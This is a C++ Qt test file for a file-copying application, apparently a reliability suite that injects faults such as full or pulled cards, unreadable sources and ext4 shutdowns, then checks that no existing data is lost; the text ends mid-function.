// The reliability suite: real copy runs through the main window against real folders, with real
// faults injected (full filesystems, pulled cards, unreadable and vanishing sources, names and
// sizes the card refuses, broken files beside the program). After each run the disk is checked:
// nothing that stood there before is lost or damaged, nothing partial stands under a final name,
// no temporary file is left, the failing steps were reported at their lines, and the run ended
// with its closing message. The last line printed is the tally of faults.

#include "CopyRig.h"
#include "Faults.h"
#include "engine/Fd.h"
#include "engine/FileCopier.h"
#include "engine/PendingFile.h"

#include <QApplication>
#include <QElapsedTimer>
#include <QMutex>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QtTest>

#include <csignal>
#include <cstdio>
#include <fcntl.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace carvelo;
using namespace carvelo::copytest;
using namespace carvelo::reliability;

namespace {

const QString kShippedAssets = QStringLiteral(CARVELO_SOURCE_DIR "/assets");
const QString kNameRefused = QStringLiteral("Name not allowed on the destination's filesystem");
const QString kTooLarge = QStringLiteral("File too large for the destination's filesystem");

#define VERIFY_NOTHING_LOST(before, after, candidates)                                             \
    do {                                                                                           \
        const QStringList problems_ = nothingLost(before, after, candidates);                      \
        QVERIFY2(problems_.isEmpty(), qPrintable(problems_.join(QLatin1Char('\n'))));              \
    } while (false)

// The copy rig, started once the case has laid out what it needs, with a log of the copies'
// writes and helpers for native paths and whole trees.
struct Rig : CopyRig {
    // Destinations each chunk of a copy was about to be written to, in order.
    QList<QByteArray> writes;
    std::function<void(const QByteArray&, qint64)> onWrite;

    Rig() : CopyRig(Start::Later) {
        host.files().probe().beforeWrite = [this](const QByteArray& native, qint64 offset) {
            QByteArray destination = native;
            destination.replace("//", "/");
            if (offset == 0)
                writes.append(destination);
            if (onWrite)
                onWrite(destination, offset);
        };
    }
    // Names that are not UTF-8 are beyond the temporary folder's own clean-up.
    ~Rig() { removeTree(QFile::encodeName(host.root())); }

    QByteArray root(char drive) { return QFile::encodeName(host.nativeRootOf(QLatin1Char(drive))); }
    QByteArray path(char drive, const QByteArray& relative) { return root(drive) + '/' + relative; }
    bool put(char drive, const QByteArray& relative, const QByteArray& content) {
        return writeFile(root(drive), relative, content);
    }
    Tree tree(char drive, const QByteArray& folder = {}) {
        return snapshot(folder.isEmpty() ? root(drive) : path(drive, folder));
    }

    // Card E: to C:\SANDISK\, as the pickers leave it.
    void cardToComputer() {
        CopyRig::cardToComputer();
        QCOMPARE(c().Text1->text(), QStringLiteral("C:\\SANDISK\\"));
        QCOMPARE(c().Text2->text(), QStringLiteral("E:\\"));
    }
    // The list, entries as "path|F" (Is File) or "path|D" (Is Folder), to E:\From_PC\.
    void listToCard(const QStringList& entries) {
        CopyRig::listToCard();
        QCOMPARE(c().Text3->text(), QStringLiteral("E:\\From_PC\\"));
        for (const QString& entry : entries)
            window.transferList().appendMarked(entry.left(entry.lastIndexOf(QLatin1Char('|'))),
                                               entry.endsWith(QLatin1String("|D"))
                                                   ? TransferListModel::Marker::IsFolder
                                                   : TransferListModel::Marker::IsFile);
    }
    // Whether the copies wrote a chunk to a destination file of that name.
    bool wrote(const QByteArray& name) const {
        return std::any_of(writes.cbegin(), writes.cend(),
                           [&](const QByteArray& d) { return d.endsWith('/' + name); });
    }
};

QStringList reports(int line, const QString& description, int count = 1) {
    QStringList out;
    for (int i = 0; i < count; ++i)
        out << report(line, description);
    return out;
}

// A card or disk pulled: every later write fails, as on a device that is gone.
struct Pull {
    bool pulled = false;
    QString description;
    void check() const {
        if (pulled)
            throw HostError(description, HostError::Kind::DestinationGone);
    }
};

QByteArray randomBytes(int size, quint32 seed) {
    QRandomGenerator random(seed);
    QByteArray data(size, Qt::Uninitialized);
    for (char& c : data)
        c = char(random.bounded(256));
    return data;
}

QByteArray shippedAsset(const QString& relative) {
    QFile file(kShippedAssets + QLatin1Char('/') + relative);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

} // namespace

class ReliabilityTest : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();

    void cardFull_listToCard_failedCopiesReportedOldFileKept();
    void cardFull_cardToComputer_failedCopiesReportedOldFileKept();
    void cardPulled_betweenFiles_laterCopiesReportedEarlierKept();
    void cardPulled_midLargeFile_oldFileKept_data();
    void cardPulled_midLargeFile_oldFileKept();
    void destinationGone_betweenFiles_laterCopiesReported_data();
    void destinationGone_betweenFiles_laterCopiesReported();
    void destinationGone_midRun_oneReportCountsTheRest_data();
    void destinationGone_midRun_oneReportCountsTheRest();
    void ext4CardShutDown_midRun_everyFileCompleteOldOrNew_data();
    void ext4CardShutDown_midRun_everyFileCompleteOldOrNew();
    void ext4NoJournal_imagedMidRun_dataBeforeEveryName();
    void ext4ShutDown_atDone_everyCopyDurable_data();
    void ext4ShutDown_atDone_everyCopyDurable();

    void source_unreadable_reportedOthersCopied();
    void source_vanishesBeforeCopy_reportedOthersCopied();
    void source_hostileLinks_recreatedNeverFollowed();
    void source_folder200Deep_copiedWhole();
    void source_folderOf50000Files_copiedWhole();

    void caseOnlyNames_fatCard_laterKeptOutOrReplacesOld();
    void exfatCard_realFuse_caseFoldedKeptOutDataBeforeNames();
    void cardNames_refused_reportedOthersCopied_data();
    void cardNames_refused_reportedOthersCopied();
    void cardSize_tooLargeForFat_refusedBeforeAnyByte();
    void names_notUtf8AndLong_copiedOrReported();

    void oneFolder_perFileFailures_restArrivesOneReport_data();
    void oneFolder_perFileFailures_restArrivesOneReport();

    void homeFolder_strangersCard_hiddenEntriesKept();
    void cardLinks_plantedInOneRun_nextRunStaysInside_data();
    void cardLinks_plantedInOneRun_nextRunStaysInside();
    void cardLinks_destinationOffTheCard_nothingWritten_data();
    void cardLinks_destinationOffTheCard_nothingWritten();
    void laterFolderFails_finishedFoldersVisibleNoLeftovers();
    void killedRun_nextRunRemovesItsTemporaries();
    void cardFull_300Entries_oneReportRunEnds();
    void flattened_sameNames_laterKeptOutOneReport();

    void programFiles_broken_startupCompletesAndCopyRuns_data();
    void programFiles_broken_startupCompletesAndCopyRuns();
};

void ReliabilityTest::init() {
    tally().pending = 0;
}

void ReliabilityTest::cleanup() {
    if (!QTest::currentTestFailed())
        tally().survived += tally().pending;
    tally().pending = 0;
}

// ---- Card full ------------------------------------------------------------------------------

void ReliabilityTest::cardFull_listToCard_failedCopiesReportedOldFileKept() {
    Rig rig;
    // The card: a 4 MiB filesystem with about 1 MiB left, or, where nothing may be mounted, a
    // file layer that answers "Disk full" to the copies that would not fit.
    SmallFilesystem card(rig.root('E'), 4 << 20);
    const QByteArray old = patterned(1536 << 10, 'o');
    QVERIFY(rig.put('E', "From_PC/big.bin", old));
    QVERIFY(rig.put('E', "From_PC/keep.txt", "keep"));
    if (card.mounted()) {
        QVERIFY(rig.put('E', "filler.bin", patterned(card.freeBytes() - (1 << 20), 'f')));
        QVERIFY(card.freeBytes() > (512 << 10) && card.freeBytes() < (1536 << 10));
    } else {
        rig.onWrite = [](const QByteArray& destination, qint64) {
            if (destination.endsWith("/big.bin") || destination.endsWith("/p2.jpg"))
                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
        };
    }
    QVERIFY(rig.put('C', "Docs/big.bin", patterned(2 << 20, 'n')));
    QVERIFY(rig.put('C', "Docs/a.txt", "a"));
    QVERIFY(rig.put('C', "Docs/b.txt", "b"));
    QVERIFY(rig.put('C', "Photos/p1.jpg", patterned(64 << 10, '1')));
    QVERIFY(rig.put('C', "Photos/p2.jpg", patterned(2 << 20, '2')));
    const Tree before = rig.tree('E');
    Tree candidates = subtree(rig.tree('C', "Docs"), {}, "From_PC");
    for (const auto& [path, content] : subtree(rig.tree('C', "Photos"), {}, "From_PC/Photos"))
        candidates[path] = content;
    rig.listToCard(
        {"C:\\Docs\\big.bin|F", "C:\\Docs\\a.txt|F", "C:\\Photos\\|D", "C:\\Docs\\b.txt|F"});
    inject(); // the replacement meets a full card: the run ends there

    rig.startCopying();

    QCOMPARE(rig.host.shown(),
             QStringList() << report(186, "Disk full: C:\\Docs\\big.bin; 5 files not copied")
                           << "Done.");
    const Tree after = rig.tree('E');
    VERIFY_NOTHING_LOST(before, after, candidates);
    QVERIFY(after.at("From_PC/big.bin") == old);
    QVERIFY(!after.count("From_PC/a.txt") && !after.count("From_PC/Photos/p1.jpg"));
}

void ReliabilityTest::cardFull_cardToComputer_failedCopiesReportedOldFileKept() {
    Rig rig;
    QVERIFY(QDir().mkpath(rig.host.nativeRootOf('C') + "/SANDISK"));
    SmallFilesystem disk(rig.path('C', "SANDISK"), 4 << 20);
    const QByteArray old = patterned(1536 << 10, 'o');
    QVERIFY(rig.put('C', "SANDISK/DCIM/IMG_2.JPG", old));
    if (disk.mounted()) {
        QVERIFY(rig.put('C', "SANDISK/filler.bin", patterned(disk.freeBytes() - (1 << 20), 'f')));
    } else {
        rig.onWrite = [](const QByteArray& destination, qint64) {
            if (destination.endsWith("/movie.mp4") || destination.endsWith("/IMG_2.JPG"))
                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
        };
    }
    QVERIFY(rig.put('E', "a.txt", "a"));
    QVERIFY(rig.put('E', "movie.mp4", patterned(2 << 20, 'm')));
    QVERIFY(rig.put('E', "z.txt", "z"));
    QVERIFY(rig.put('E', "DCIM/IMG_1.JPG", patterned(32 << 10, '1')));
    QVERIFY(rig.put('E', "DCIM/IMG_2.JPG", patterned(2 << 20, '2')));
    QVERIFY(rig.put('E', "DCIM/IMG_3.JPG", patterned(32 << 10, '3')));
    const Tree before = rig.tree('C', "SANDISK");
    const Tree card = rig.tree('E');
    rig.cardToComputer();
    inject(2);

    rig.startCopying();

    // Each copy stops at its first failure and keeps what it copied before.
    QCOMPARE(rig.host.shown(),
             QStringList() << report(126, "Disk full: E:\\movie.mp4; 2 files not copied")
                           << report(136, "Disk full: E:\\DCIM\\IMG_2.JPG; 2 files not copied")
                           << "Done.");
    const Tree after = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(before, after, card);
    QVERIFY(after.at("DCIM/IMG_2.JPG") == old);
    QVERIFY(after.count("a.txt") && after.count("DCIM/IMG_1.JPG"));
    QVERIFY(!after.count("z.txt") && !after.count("DCIM/IMG_3.JPG"));
    QCOMPARE(rig.tree('E'), card);
}

// ---- Card pulled ----------------------------------------------------------------------------

void ReliabilityTest::cardPulled_betweenFiles_laterCopiesReportedEarlierKept() {
    Rig rig;
    QVERIFY(rig.put('E', "From_PC/b.txt", "old b"));
    for (const char* name : {"a.txt", "b.txt", "c.txt"})
        QVERIFY(rig.put('C', QByteArray("Docs/") + name, QByteArray("new ") + name));
    QVERIFY(rig.put('C', "Photos/p.jpg", "photo"));
    // From the first chunk of b.txt on, the card is gone.
    Pull pull{false, QStringLiteral("Device unavailable")};
    rig.onWrite = [&](const QByteArray& destination, qint64) {
        if (destination.endsWith("/b.txt"))
            pull.pulled = true;
        pull.check();
    };
    const Tree before = rig.tree('E');
    Tree candidates = subtree(rig.tree('C', "Docs"), {}, "From_PC");
    candidates["From_PC/Photos/p.jpg"] = "photo";
    rig.listToCard(
        {"C:\\Docs\\a.txt|F", "C:\\Docs\\b.txt|F", "C:\\Photos\\|D", "C:\\Docs\\c.txt|F"});
    inject();

    rig.startCopying();

    // The card is gone: one report, and the run ends as after its last entry.
    QCOMPARE(rig.host.shown(),
             QStringList() << report(186, "Device unavailable: C:\\Docs\\b.txt; 3 files not copied")
                           << "Done.");
    const Tree after = rig.tree('E');
    VERIFY_NOTHING_LOST(before, after, candidates);
    QCOMPARE(after.at("From_PC/a.txt"), QByteArray("new a.txt"));
    QCOMPARE(after.at("From_PC/b.txt"), QByteArray("old b"));
    QVERIFY(!after.count("From_PC/c.txt"));
}

void ReliabilityTest::cardPulled_midLargeFile_oldFileKept_data() {
    QTest::addColumn<bool>("toCard");
    QTest::newRow("list to card") << true;
    QTest::newRow("card to computer") << false;
}

void ReliabilityTest::cardPulled_midLargeFile_oldFileKept() {
    QFETCH(bool, toCard);
    Rig rig;
    // Larger than two copy chunks, so the pull comes with part of the file written.
    const QByteArray movie = patterned(20 << 20, 'v');
    const QByteArray old = patterned(3 << 20, 'o');
    const char source = toCard ? 'C' : 'E';
    const char destination = toCard ? 'E' : 'C';
    const QByteArray folder = toCard ? "From_PC" : "SANDISK";
    QVERIFY(rig.put(source, "Video/movie.mp4", movie));
    QVERIFY(rig.put(source, "Video/next.txt", "next"));
    QVERIFY(rig.put(destination, folder + "/Video/movie.mp4", old));
    Pull pull{false, QStringLiteral("Device I/O error")};
    qint64 pulledAt = -1;
    rig.onWrite = [&](const QByteArray& name, qint64 offset) {
        if (name.endsWith("/movie.mp4") && offset > 0 && !pull.pulled) {
            pull.pulled = true;
            pulledAt = offset;
        }
        pull.check();
    };
    const Tree before = rig.tree(destination, folder);
    const Tree candidates = subtree(rig.tree(source, "Video"), {}, "Video");
    if (toCard)
        rig.listToCard({"C:\\Video\\movie.mp4|F", "C:\\Video\\next.txt|F", "C:\\Video\\|D"});
    else
        rig.cardToComputer();
    inject();

    rig.startCopying();

    QVERIFY(pulledAt > 0);
    const QStringList expected =
        toCard
            ? QStringList{report(186, "Device I/O error: C:\\Video\\movie.mp4; 4 files not copied"),
                          "Done."}
            : QStringList{report(136, "Device I/O error: E:\\Video\\movie.mp4; 2 files not copied"),
                          "Done."};
    QCOMPARE(rig.host.shown(), expected);
    const Tree after = rig.tree(destination, folder);
    VERIFY_NOTHING_LOST(before, after, candidates);
    QVERIFY(after.at("Video/movie.mp4") == old);
}

void ReliabilityTest::destinationGone_betweenFiles_laterCopiesReported_data() {
    QTest::addColumn<bool>("unwritable");
    QTest::newRow("folder moved away") << false;
    QTest::newRow("folder made unwritable") << true;
}

void ReliabilityTest::destinationGone_betweenFiles_laterCopiesReported() {
    QFETCH(bool, unwritable);
    Rig rig;
    // Root may write anywhere: without that power a folder of mode 555 stops root too.
    PlainPermissions plain;
    if (unwritable && !plain.active())
        QSKIP("cannot give up root's power over permissions here");
    QVERIFY(rig.put('E', "From_PC/old.txt", "old"));
    for (const char* name : {"a.txt", "b.txt", "c.txt"})
        QVERIFY(rig.put('C', QByteArray("Docs/") + name, QByteArray("new ") + name));
    QVERIFY(rig.put('C', "Photos/p.jpg", "photo"));
    const QByteArray from = rig.path('E', "From_PC");
    const QByteArray moved = rig.path('E', "Moved");
    // While b.txt is written (into the folder it already holds open), the folder goes.
    rig.onWrite = [&](const QByteArray& destination, qint64) {
        if (!destination.endsWith("/b.txt"))
            return;
        if (unwritable)
            ::chmod(from.constData(), 0555);
        else
            ::rename(from.constData(), moved.constData());
    };
    const QByteArray folder = unwritable ? "From_PC" : "Moved";
    const Tree before = subtree(rig.tree('E', "From_PC"), {}, folder);
    Tree candidates = subtree(rig.tree('C', "Docs"), {}, folder);
    candidates[folder + "/Photos/p.jpg"] = "photo";
    rig.listToCard(
        {"C:\\Docs\\a.txt|F", "C:\\Docs\\b.txt|F", "C:\\Photos\\|D", "C:\\Docs\\c.txt|F"});
    inject();

    rig.startCopying();

    // A folder gone ends the run; one that refuses writes fails each entry on its own.
    const QStringList expected =
        unwritable ? QStringList{report(186, "Permission denied: C:\\Docs\\b.txt"),
                                 report(178, "Permission denied: C:\\Photos"),
                                 report(186, "Permission denied: C:\\Docs\\c.txt"), "Done."}
                   : QStringList{report(178, "Path not found; 2 files not copied"), "Done."};
    QCOMPARE(rig.host.shown(), expected);
    ::chmod(from.constData(), 0755);
    const Tree after = rig.tree('E');
    VERIFY_NOTHING_LOST(before, after, candidates);
    QCOMPARE(after.at(folder + "/a.txt"), QByteArray("new a.txt"));
    // Moved away with its open folder, b.txt still arrived; into an unwritable one it could not.
    QCOMPARE(after.count(folder + "/b.txt"), size_t(unwritable ? 0 : 1));
    QVERIFY(!after.count(folder + "/c.txt"));
}

void ReliabilityTest::destinationGone_midRun_oneReportCountsTheRest_data() {
    QTest::addColumn<bool>("fuseCard");
    QTest::newRow("folder removed, card to computer") << false;
    QTest::newRow("card's FUSE driver gone, list to card") << true;
}

void ReliabilityTest::destinationGone_midRun_oneReportCountsTheRest() {
    QFETCH(bool, fuseCard);
    Rig rig;
    std::unique_ptr<LoopCard> card;
    if (fuseCard) {
        card = std::make_unique<LoopCard>(QFile::encodeName(rig.host.root()) + "/card.img",
                                          rig.root('E'), 64 << 20, LoopCard::Format::ExfatFuse);
        if (!card->mounted())
            QSKIP(qPrintable(card->problem()));
        QVERIFY(rig.put('E', "From_PC/keep.txt", "keep"));
    }
    const char source = fuseCard ? 'C' : 'E';
    for (int i = 1; i <= 20; ++i)
        QVERIFY(rig.put(source, "Pics/p" + QByteArray::number(i) + ".jpg", patterned(5000, 'p')));
    for (const char* name : {"x.txt", "y.txt", "z.txt"})
        QVERIFY(rig.put(source, QByteArray("More/") + name, name));
    QVERIFY(rig.put(source, "a.txt", "a"));
    const QByteArray gone = rig.path('C', "SANDISK");
    // From the eleventh picture on, the destination is gone: removed by someone else, or the
    // card's driver dead.
    rig.onWrite = [&](const QByteArray& destination, qint64 offset) {
        if (offset != 0 || !destination.endsWith("/p11.jpg"))
            return;
        if (fuseCard)
            QVERIFY(card->abortConnection());
        else
            QVERIFY(QDir(QFile::decodeName(gone)).removeRecursively());
    };
    const Tree before = rig.tree('E');
    if (fuseCard)
        rig.listToCard({"C:\\a.txt|F", "C:\\Pics\\|D", "C:\\More\\|D"});
    else
        rig.cardToComputer();
    inject();

    rig.startCopying();

    // One report for the step, counting every file left behind (the pictures not named yet,
    // and the folder the run never reached), then the run ends as after its last entry.
    const QStringList shown = rig.host.shown();
    QVERIFY2(shown.size() == 2, qPrintable(shown.join('\n')));
    const QRegularExpression count(
        fuseCard ? R"(^E178 Destination gone: E:\\From_PC; (\d+) files not copied$)"
                 : R"(^E136 Destination gone: C:\\SANDISK; (\d+) files not copied$)");
    const QRegularExpressionMatch match = count.match(shown.first().section('\n', 0, 0));
    QVERIFY2(match.hasMatch(), qPrintable(shown.first()));
    // p11 to p20 and the three in More at least; at most every file of the step.
    QVERIFY2(match.captured(1).toInt() >= 13 && match.captured(1).toInt() <= 23,
             qPrintable(shown.first()));
    // The flush cannot make durable what is gone: it fails too, in place of "Done.".
    QCOMPARE(shown.mid(1), fuseCard ? QStringList{report(190, "Device unavailable")}
                                    : QStringList{report(140, "Destination gone")});
    if (!fuseCard)
        return;
    // On the card plugged in again, what stood there is whole, and so is whatever arrived.
    QVERIFY(card->unmount());
    QVERIFY(card->mount());
    const Tree after = withoutTemporaries(rig.tree('E'));
    Tree candidates = subtree(rig.tree('C', "Pics"), {}, "From_PC/Pics");
    candidates["From_PC/a.txt"] = "a";
    VERIFY_NOTHING_LOST(before, after, candidates);
}

void ReliabilityTest::ext4CardShutDown_midRun_everyFileCompleteOldOrNew_data() {
    // The card stops without flushing its log: the device keeps what the kernel had committed
    // on its own, as a pulled card does. (The log flushed as well is held by the crash-safety
    // test, where the timing cannot hide a name given before its file's data.)
    QTest::addColumn<bool>("logFlush");
    QTest::newRow("journal not flushed") << false;
}

void ReliabilityTest::ext4CardShutDown_midRun_everyFileCompleteOldOrNew() {
    QFETCH(bool, logFlush);
    Rig rig;
    LoopCard card(rig.host.root().toLocal8Bit() + "/card.img", rig.root('E'), 64 << 20);
    if (!card.mounted())
        QSKIP(qPrintable("no ext4 card: " + card.problem()));
    QVERIFY(rig.put('E', "From_PC/f02.bin", patterned(700 << 10, 'o')));
    QVERIFY(rig.put('E', "From_PC/f06.bin", patterned(300 << 10, 'p')));
    QVERIFY(rig.put('E', "From_PC/keep.txt", "keep"));
    card.sync();
    QStringList entries;
    for (int i = 1; i <= 8; ++i) {
        const QByteArray name = "f0" + QByteArray::number(i) + ".bin";
        QVERIFY(rig.put('C', "Out/" + name, patterned((i % 3 + 1) << 20, char('a' + i))));
        entries << "C:\\Out\\" + QString::fromLatin1(name) + "|F";
    }
    QVERIFY(rig.put('C', "Photos/p1.jpg", patterned(200 << 10, 'x')));
    entries << "C:\\Photos\\|D";
    // The kernel writes back part of the run on its own (f01, f02), then the card is pulled
    // before f05: the filesystem stops, every later write fails.
    rig.onWrite = [&](const QByteArray& destination, qint64 offset) {
        if (offset == 0 && destination.endsWith("/f03.bin"))
            card.sync();
        if (offset == 0 && destination.endsWith("/f05.bin"))
            QVERIFY(card.shutDown(logFlush));
    };
    const Tree before = rig.tree('E');
    Tree candidates = subtree(rig.tree('C', "Out"), {}, "From_PC");
    candidates["From_PC/Photos/p1.jpg"] = rig.tree('C', "Photos").at("p1.jpg");
    rig.listToCard(entries);
    inject();

    rig.startCopying();

    // f05 to f08 and the folder fail; the flush before "Done." fails too, and is reported at
    // the closing step in its place.
    const QStringList shown = rig.host.shown();
    QCOMPARE(shown,
             QStringList{report(186, "Device I/O error: C:\\Out\\f05.bin; 5 files not copied")} +
                 reports(190, "Device I/O error"));

    QVERIFY(card.unmount());
    QVERIFY(card.mount());
    const Tree after = rig.tree('E');
    VERIFY_NOTHING_LOST(before, after, candidates);
    // What the kernel had written back before the pull is there.
    QVERIFY(after.at("From_PC/f01.bin") == candidates.at("From_PC/f01.bin"));
    QVERIFY(after.at("From_PC/f02.bin") == candidates.at("From_PC/f02.bin"));
}

// Without a journal, ext4 keeps no order between a file's data and its name: the names a run
// gives must never reach the device before the data they name.
void ReliabilityTest::ext4NoJournal_imagedMidRun_dataBeforeEveryName() {
    Rig rig;
    const QByteArray root = QFile::encodeName(rig.host.root());
    LoopCard card(root + "/card.img", rig.root('E'), 64 << 20, LoopCard::Format::Ext4NoJournal);
    if (!card.mounted())
        QSKIP(qPrintable("no ext4 card: " + card.problem()));
    QCOMPARE(rig.host.filesystemType("E:\\"), QStringLiteral("ext4-unordered"));
    QVERIFY(rig.put('E', "From_PC/Out/s03.bin", patterned(30000, 'o')));
    QVERIFY(rig.put('E', "From_PC/Out/big.mp4", patterned(1 << 20, 'o')));
    card.sync();
    for (int i = 1; i <= 12; ++i)
        QVERIFY(rig.put('C', "Out/s" + QByteArray::number(i).rightJustified(2, '0') + ".bin",
                        patterned(20000 + i, char('a' + i))));
    QVERIFY(rig.put('C', "Out/big.mp4", patterned(9 << 20, 'v')));
    QMutex mutex;
    QStringList steps; // in order, from the sweep's thread too
    const auto note = [&](const QString& step) {
        const QMutexLocker lock(&mutex);
        steps << step;
    };
    rig.host.files().probe().step = [&](FileCopier::Step step, const QByteArray& path) {
        static const char* const kinds[] = {"sweep", "flushfolder", "sync", "name", "flush"};
        note(QString(kinds[int(step)]) + ' ' + QFile::decodeName(path).section('/', -1));
    };
    // Midway the folder's own blocks are written out, as the kernel may do at any moment, and
    // the disk is imaged: a power cut there.
    const QByteArray image = root + "/midrun.img";
    bool imaged = false;
    rig.onWrite = [&](const QByteArray& destination, qint64 offset) {
        if (offset == 0)
            note("write " + QFile::decodeName(destination).section('/', -1));
        if (offset != 0 || !destination.endsWith("/s10.bin"))
            return;
        const Fd folder(::open(rig.path('E', "From_PC/Out").constData(), O_RDONLY | O_DIRECTORY));
        QVERIFY(folder.valid() && ::fsync(folder.get()) == 0);
        imaged = card.imageTo(image);
    };
    const Tree before = rig.tree('E', "From_PC");
    const Tree candidates = rig.tree('C', "Out");
    rig.listToCard({"C:\\Out\\|D"});
    inject();

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    QCOMPARE(rig.tree('E', "From_PC/Out"), candidates);
    // Every name came after its file's data was made durable (on its own or in a batch's
    // sweep); a name given over an older file was written out before anything else was copied,
    // so the older file's freed blocks are never reused while the device still names it.
    for (const QString& named : steps.filter(QRegularExpression("^name "))) {
        const QString file = named.section(' ', 1);
        const qsizetype at = steps.indexOf(named);
        const qsizetype written = steps.lastIndexOf("write " + file, at);
        const QStringList between = steps.mid(written, at - written);
        QVERIFY2(written >= 0 && (between.contains("sync " + file) ||
                                  between.indexOf(QRegularExpression("sweep .*")) >= 0),
                 qPrintable(steps.join(", ")));
        if (file == "s03.bin" || file == "big.mp4") {
            const qsizetype nextWrite = steps.indexOf(QRegularExpression("write .*"), at);
            const qsizetype writtenOut = steps.indexOf(QRegularExpression("flushfolder .*"), at);
            QVERIFY2(writtenOut > at && (nextWrite < 0 || writtenOut < nextWrite),
                     qPrintable(steps.join(", ")));
        }
    }
    QCOMPARE(steps.filter(QRegularExpression("^name ")).size(), 13);

    // The disk as the power cut left it, after the check a start-up runs: every file under its
    // name is whole, old or new.
    QVERIFY(imaged);
    QString checked;
    QVERIFY2(checkExt4(image, &checked) <= 1, qPrintable(checked));
    LoopCard cut(image, root + "/cut", 0, LoopCard::Format::Ext4NoJournal);
    QVERIFY2(cut.mounted(), qPrintable(cut.problem()));
    const Tree after = withoutTemporaries(snapshot(root + "/cut/From_PC"));
    VERIFY_NOTHING_LOST(before, after, subtree(candidates, {}, "Out"));
}

void ReliabilityTest::ext4ShutDown_atDone_everyCopyDurable_data() {
    QTest::addColumn<bool>("toCard");
    QTest::newRow("list to card") << true;
    QTest::newRow("card to computer") << false;
}

void ReliabilityTest::ext4ShutDown_atDone_everyCopyDurable() {
    QFETCH(bool, toCard);
    Rig rig;
    const char source = toCard ? 'C' : 'E';
    const char destination = toCard ? 'E' : 'C';
    const QByteArray folder = toCard ? "From_PC" : "SANDISK";
    const QByteArray mountPoint = toCard ? rig.root('E') : rig.path('C', "SANDISK");
    LoopCard disk(rig.host.root().toLocal8Bit() + "/disk.img", mountPoint, 64 << 20);
    if (!disk.mounted())
        QSKIP(qPrintable("no ext4 filesystem: " + disk.problem()));
    QVERIFY(rig.put(destination, folder + "/Out/f2.bin", patterned(700 << 10, 'o')));
    disk.sync();
    QStringList entries;
    for (int i = 1; i <= 5; ++i) {
        const QByteArray name = "f" + QByteArray::number(i) + ".bin";
        QVERIFY(rig.put(source, "Out/" + name, patterned((i % 3 + 1) << 20, char('a' + i))));
    }
    QVERIFY(rig.put(source, "Out/small.txt", "small"));
    QVERIFY(rig.put(source, "Out/Sub/empty.txt", ""));
    QVERIFY(rig.put(source, "root.txt", "root"));
    // The card is pulled the moment "Done." shows: the log is not flushed, so only what the run
    // flushed itself is on the device.
    bool shutDown = false;
    rig.host.onMessage = [&](const TestHost::Message& message) {
        if (message.text == "Done.")
            shutDown = disk.shutDown(false);
    };
    const Tree sources = rig.tree(source);
    const Tree before = rig.tree(destination, folder);
    if (toCard)
        rig.listToCard({"C:\\Out\\|D", "C:\\root.txt|F"});
    else
        rig.cardToComputer();
    inject();

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    QVERIFY(shutDown);
    QVERIFY(disk.unmount());
    QVERIFY(disk.mount());
    const Tree after = rig.tree(destination, folder);
    VERIFY_NOTHING_LOST(before, after, sources);
    // Every file of the run is there, complete.
    for (const auto& [path, content] : sources) {
        if (content == kFolder)
            continue;
        QVERIFY2(after.count(path) && after.at(path) == content, path.constData());
    }
}

// ---- Source trouble -------------------------------------------------------------------------

void ReliabilityTest::source_unreadable_reportedOthersCopied() {
    Rig rig;
    for (const char* name : {"a.txt", "b.txt", "c.txt", "DCIM/1.jpg", "DCIM/2.jpg", "DCIM/3.jpg"})
        QVERIFY(rig.put('E', name, QByteArray("card ") + name));
    for (const char* name : {"a.txt", "secret.txt", "c.txt"})
        QVERIFY(rig.put('C', QByteArray("Docs/") + name, QByteArray("pc ") + name));
    const Tree docs = subtree(rig.tree('C', "Docs"), {}, "From_PC");
    QVERIFY(rig.put('E', "From_PC/secret.txt", "old secret"));
    const Tree card = rig.tree('E');
    const Tree before = rig.tree('E', "From_PC");
    for (const QByteArray& path :
         {rig.path('E', "b.txt"), rig.path('E', "DCIM/2.jpg"), rig.path('C', "Docs/secret.txt")})
        QCOMPARE(::chmod(path.constData(), 0), 0);
    rig.cardToComputer();
    {
        PlainPermissions plain;
        if (!plain.active())
            QSKIP("cannot give up root's power over permissions here");
        inject(2);
        rig.startCopying();
        QCOMPARE(rig.host.shown(),
                 QStringList() << report(126, "Permission denied: E:\\b.txt")
                               << report(136, "Permission denied: E:\\DCIM\\2.jpg") << "Done.");
        rig.host.messages.clear();
        rig.window.transferList().clear();
        rig.listToCard({"C:\\Docs\\a.txt|F", "C:\\Docs\\secret.txt|F", "C:\\Docs\\c.txt|F"});
        inject();
        rig.startCopying();
        QCOMPARE(rig.host.shown(), QStringList()
                                       << report(186, "Permission denied: C:\\Docs\\secret.txt")
                                       << "Done.");
    }
    const Tree copied = rig.tree('C', "SANDISK");
    VERIFY_NOTHING_LOST(Tree(), copied, card);
    // One unreadable file costs no other.
    QVERIFY(copied.count("a.txt") && copied.count("DCIM/1.jpg") && copied.count("c.txt") &&
            copied.count("DCIM/3.jpg") && !copied.count("b.txt") && !copied.count("DCIM/2.jpg"));
    const Tree after = rig.tree('E', "From_PC");
    VERIFY_NOTHING_LOST(subtree(before, {}, "From_PC"), subtree(after, {}, "From_PC"), docs);
    QCOMPARE(after.at("secret.txt"), QByteArray("old secret"));
    QVERIFY(after.count("a.txt") && after.count("c.txt"));
}

void ReliabilityTest::source_vanishesBeforeCopy_reportedOthersCopied() {
    Rig rig;
    for (const char* name : {"a.txt", "b.txt", "c.txt", "DCIM/1.jpg", "DCIM/2.jpg", "DCIM/3.jpg"})
        QVERIFY(rig.put('E', name, QByteArray("card ") + name));
    for (const char* name : {"Docs/a.txt", "Docs/b.txt", "Docs/c.txt", "Gone/x.jpg"})
        QVERIFY(rig.put('C', name, QByteArray("pc ") + name));
    const Tree card = rig.tree('E');
    Tree candidates = subtree(rig.tree('C', "Docs"), {}, "From_PC");
    // Each file goes while the one listed before it is copied: after the listing, before its copy.
    rig.onWrite = [&](const QByteArray& destination, qint64) {
        if (destination.endsWith("/SANDISK/a.txt"))
            ::unlink(rig.path('E', "b.txt").constData());
        if (destination.endsWith("/DCIM/1.jpg"))
